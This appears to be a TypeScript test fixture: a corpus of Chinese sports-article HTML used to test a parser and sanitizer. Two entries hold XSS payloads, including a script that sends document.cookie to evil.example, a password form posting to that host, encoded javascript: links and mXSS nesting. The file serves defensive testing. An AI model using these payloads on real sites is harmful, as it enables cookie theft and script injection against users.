// Article bodies as the server's editor writes them, kept for the tests and the gallery page.
// Some are broken or hostile on purpose.

export interface CorpusArticle {
  /**
   * Key by which the parser tests look an article up: they build an object from name to html, so
   * names must stay unique. With two equal names the later article replaces the earlier one in
   * that object and nothing reports it. A test spells the name out as a string literal, so
   * renaming an article here means changing its lookup there too; otherwise the lookup gives
   * undefined instead of markup.
   */
  name: string;
  /**
   * Raw text, before prepareHtml has touched it. Line breaks count: prepareHtml turns each newline
   * into a break element, so re-wrapping or indenting a string changes the expected tree.
   * References are decoded before parsing, so an escaped bold tag ends up as real bold text, and
   * the escaped ampersand in cover.jpg?width=690&amp;height=388 becomes a plain one, which lets
   * the size reader find both numbers and compute 345 * 388 / 690 = 194.
   */
  html: string;
}

/**
 * One test loops over the whole array and checks that parsing does not throw, so a new article is
 * covered by that as soon as it is added; its exact tree needs a test of its own. The strings are
 * template literals, so a backtick, a backslash or a dollar sign followed by a brace has to be
 * escaped inside them. Leave the broken markup unbalanced, because the expected trees depend on
 * how the parser repairs it. A plaintext tag turns what follows into text, so it has to stay last
 * in its article.
 */
export const articleCorpus: CorpusArticle[] = [
  {
    name: '赛前分析',
    html: `<p style="text-align: center;"><strong>英超第12轮：曼城 vs 利物浦</strong></p>
<p>北京时间周日晚，<span style="color: rgb(255, 0, 0); font-size: large;">曼城</span>坐镇主场迎战利物浦。两队近5次交锋，曼城<b>2胜1平2负</b>。</p>
<p><img src="https://res.qilu-guansai.example/article/cover.jpg?width=690&amp;height=388" /></p>
<h2>首发预测</h2>
<ul>
<li>曼城：埃德森；沃克、迪亚斯、阿坎吉、格瓦迪奥尔</li>
<li>利物浦：阿利森；阿诺德、范戴克、科纳特、罗伯逊</li>
</ul>
<blockquote>专家观点：主队近期状态更好，<i>看好主胜</i>。</blockquote>
<p>更多数据请看<a href="https://www.qilu-guansai.example/data">数据中心</a>。</p>`,
  },
  {
    name: '带表格的赔率说明',
    html: `<h3 style="text-align:left">赔率变化</h3><table><thead><tr><th>公司</th><th>初盘</th><th>即时</th></tr></thead><tbody><tr><td>威廉希尔</td><td>1.85</td><td>1.80</td></tr><tr><td>立博</td><td>1.90</td><td>1.83</td></tr></tbody></table><p>数据仅供参考。</p>`,
  },
  {
    name: '嵌套列表',
    html: `<ol><li>进攻<ul><li>边路突破</li><li>定位球</li></ul></li><li>防守</li><li>门将</li></ol>`,
  },
  {
    name: '恶意内容',
    html: `<p onclick="steal()">点击<a href="javascript:alert(document.cookie)">这里</a>领取红包</p>
<script>fetch('https://evil.example/?c='+document.cookie)</script>
<img src="x" onerror="alert(1)"><img src="javascript:alert(2)">
<iframe src="https://evil.example"></iframe><svg onload="alert(3)"><text>svg</text></svg>
<a href="  JaVaScRiPt:alert(4)">大写</a><a href="vexo://page?path=/post/detail?id=9">站内帖子</a>
<form action="https://evil.example"><input name="pwd"></form>
&lt;img src=x onerror=alert(5)&gt;&lt;b&gt;转义的粗体&lt;/b&gt;
<style>body{display:none}</style><span style="color:#ff0000;background-image:url(javascript:alert(6))">样式</span>`,
  },
  {
    name: '恶意内容二',
    html: `<svg><script>alert(1)</script><a href="javascript:alert(2)">svg里的链接</a></svg><svg><p><a href="javascript:alert(3)">跳出svg</a></p></svg>
<object data="javascript:alert(5)"></object><embed src="javascript:alert(6)"><iframe srcdoc="&lt;script&gt;alert(7)&lt;/script&gt;"></iframe>
<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(8)">实体编码</a><a href="&amp;#106;avascript:alert(9)">双重编码</a><a href="javascript&colon;alert(10)">冒号实体</a><a href="jav&#x09;ascript:alert(11)">制表符</a>
<a href="vbscript:msgbox(12)">VB</a><a href="data:text/html,&lt;script&gt;alert(13)&lt;/script&gt;">数据链接</a>
<img src="data:text/html,<script>alert(14)</script>"><img src="vbscript:x"><img src=" javascript:alert(15)"><img src="file:///etc/passwd"><img src="//evil.example/p.png">
<video src="javascript:alert(17)" poster="javascript:alert(18)"></video><video src="blob:https://evil.example/v"></video>
<span style="color: expression(alert(19)); background-color: rgb(1,2,3) url(javascript:alert(20))">表达式</span><p style="background:url(https://evil.example/x.png);text-align:center">背景图</p><font color="expression(alert(21))" size="javascript:1">字体</font>
<noscript><p title="</noscript><img src=x onerror=alert(22)>"></noscript>
<p><b><a href="javascript:alert(23)"><i>未闭合</p>继续</a><table><tr><td><a href="javascript:alert(24)">表格链接</td><script>alert(25)</script></tr></table>
<base href="javascript:alert(26)//"><link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=javascript:alert(27)">
<details open ontoggle="alert(28)"><summary>s</summary></details><marquee onstart="alert(29)">m</marquee>
<template><img src="https://evil.example/t.png"></template><xmp><img src=x onerror=alert(33)></xmp>
&lt;script&gt;alert(34)&lt;/script&gt;&lt;a href="javascript:alert(35)"&gt;转义链接&lt;/a&gt;
<form action="https://evil.example"><button formaction="javascript:alert(38)">按钮</button></form><isindex action="javascript:alert(39)">
<math><mtext><table><mglyph><style><img src=x onerror=alert(4)></style></mglyph></table></mtext></math><p>数学之后</p>
<plaintext><img src=x onerror=alert(40)>`,
  },
  {
    name: '残缺标记',
    html: `<p>未闭合的段落<b>粗体<i>斜体</p><p>第二段</b> 继续<span style="color: rgb(0, 128, 0); ; font-weight: bold">绿色</span><div><em>em 不是斜体</em></div><ul><li>没有结束的列表`,
  },
  {
    name: '图片与视频',
    html: `<p>图集：</p><img src="https://img.example.com/a.jpg"><img src="https://res.qilu-guansai.example/b.png"><img src="https://img.example.com/a.jpg"><img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=="><img src="data:image/png;base64,@@@"><video src="https://media.example.com/highlights.mp4" poster="https://img.example.com/poster.jpg"></video><video></video>`,
  },
  {
    name: '字体标签与行内样式',
    html: `<font size="4" color="#FF0000">大号红字</font><font size="+1">相对大小</font><span style="font-size: 20px">像素字号</span><span style="text-decoration-line: underline line-through">双线</span><q>引用</q><mark>标记</mark><code>code</code><small>小字</small><s>删除</s>`,
  },
];
